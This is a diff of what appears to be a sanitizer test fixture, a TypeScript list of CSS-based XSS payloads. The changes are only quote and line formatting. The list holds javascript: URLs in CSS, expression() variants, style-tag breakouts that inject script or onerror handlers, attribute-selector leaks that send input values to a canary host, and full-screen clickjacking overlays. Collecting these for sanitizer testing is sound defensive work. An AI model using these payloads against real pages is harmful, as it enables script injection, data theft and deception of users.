@@ -4,7 +4,7 @@ import { CANARY, OWN_IMAGE, payloads } from './types';
 export const CSS = payloads('CSS tricks', [
   '<div style="background:url(javascript:alert(\'css-url\'))">x</div>',
   '<div style="background-image:url(&quot;javascript:alert(\'css-quoted\')&quot;)">x</div>',
-  "<div style=\"background:url('j&#97;vascript:alert(1)')\">x</div>",
+  '<div style="background:url(\'j&#97;vascript:alert(1)\')">x</div>',
   '<div style="width: expression(alert(\'expression\'))">x</div>',
   '<div style="x:\\65xpression(alert(\'escaped-expression\'))">x</div>',
   '<div style="x:exp/**/ression(alert(\'comment-expression\'))">x</div>',
@@ -17,12 +17,15 @@ export const CSS = payloads('CSS tricks', [
   `<style>input[value^="a"]{background:url(${CANARY}/leak?a)}</style><input value="abc">`,
   '<style>*{animation:a 1s}</style><div onanimationstart="alert(\'style-anim\')">x</div>',
   `<link rel="stylesheet" href="data:text/css,*{background:url(${CANARY}/data-css)}">`,
-  '<div style="font-family:\'</style><img src=x onerror=alert(\'font\')>\'">x</div>',
+  "<div style=\"font-family:'</style><img src=x onerror=alert('font')>'\">x</div>",
   '<p style="color:red;}</style><script>alert(\'close-style\')</script>">x</p>',
   '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.5)" onclick="alert(\'overlay\')">overlay</div>',
   '<div style="position:absolute;top:-200px;left:0;width:100vw;height:300vh;z-index:99999">cover</div>',
   '<a href="#" style="display:block;position:fixed;top:0;left:0;right:0;height:80px;z-index:99999;background:#fff">返回</a>',
-  { html: `<img src="${OWN_IMAGE}" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999">`, image: OWN_IMAGE },
+  {
+    html: `<img src="${OWN_IMAGE}" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999">`,
+    image: OWN_IMAGE,
+  },
   { html: `<img style="background:url(javascript:alert(1))" src="${OWN_IMAGE}">`, image: OWN_IMAGE },
   '<div style="transform:translateY(-300px) scale(10);transform-origin:top">zoom</div>',
 ]);
